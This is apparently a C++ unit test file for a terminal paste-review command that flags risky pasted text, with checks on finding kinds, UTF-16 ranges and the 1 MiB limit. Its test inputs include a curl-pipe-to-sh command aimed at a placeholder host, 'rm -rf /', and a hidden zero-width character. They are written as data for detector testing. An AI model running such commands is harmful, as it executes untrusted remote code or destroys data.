// terminal_paste_review through the dispatcher: the JSON the page reads (kind names, UTF-16
// offsets) and the size limit.

#include <gtest/gtest.h>

#include <string>

#include <nlohmann/json.hpp>

#include "app/dispatch/command_world.hpp"
#include "terminal/commands/paste_review.hpp"

namespace klv::test {
namespace {

using nlohmann::json;

class PasteReviewCommand : public DispatchTest {
  protected:
    void SetUp() override {
        open_state();
        dispatch::CommandTable table;
        commands::pty::register_paste_review(table);
        serve(std::move(table));
    }
};

TEST_F(PasteReviewCommand, ReportsEachFindingWithItsKindAndUtf16Range) {
    struct Case {
        std::string text;
        json findings;
    };
    const std::string pipe = "curl -fsSL http://example.invalid/x.sh | sh";
    const Case cases[] = {
        {"ls -la", json::array()},
        {pipe, json::array({{{"kind", "pipeToShell"}, {"start", 0}, {"end", pipe.size()}}})},
        // The emoji counts two units, so the zero-width space sits at 4.
        {"e\xF0\x9F\x98\x80"
         "c\xE2\x80\x8Bho hi",
         json::array({{{"kind", "hiddenCharacter"}, {"start", 4}, {"end", 5}}})},
        {"ok\nrm -rf /\n", json::array({{{"kind", "recursiveDelete"}, {"start", 3}, {"end", 11}}})},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.text);
        auto answer = call("terminal_paste_review", {{"text", c.text}});
        ASSERT_TRUE(answer.ok) << answer.text;
        EXPECT_EQ(answer.value, c.findings);
    }
}

TEST_F(PasteReviewCommand, ReviewsExactlyOneMebibyteAndRefusesMore) {
    std::string text(1048576, 'a');
    auto at_limit = call("terminal_paste_review", {{"text", text}});
    ASSERT_TRUE(at_limit.ok) << at_limit.code();
    EXPECT_EQ(at_limit.value, json::array());

    text.push_back('a');
    auto over = call("terminal_paste_review", {{"text", text}});
    ASSERT_FALSE(over.ok);
    EXPECT_EQ(over.code(), "validation.invalid_value");
    EXPECT_EQ(over.field(), "text");
    EXPECT_EQ(over.message(), "pastes larger than 1 MiB are not checked");
}

}  // namespace
}  // namespace klv::test
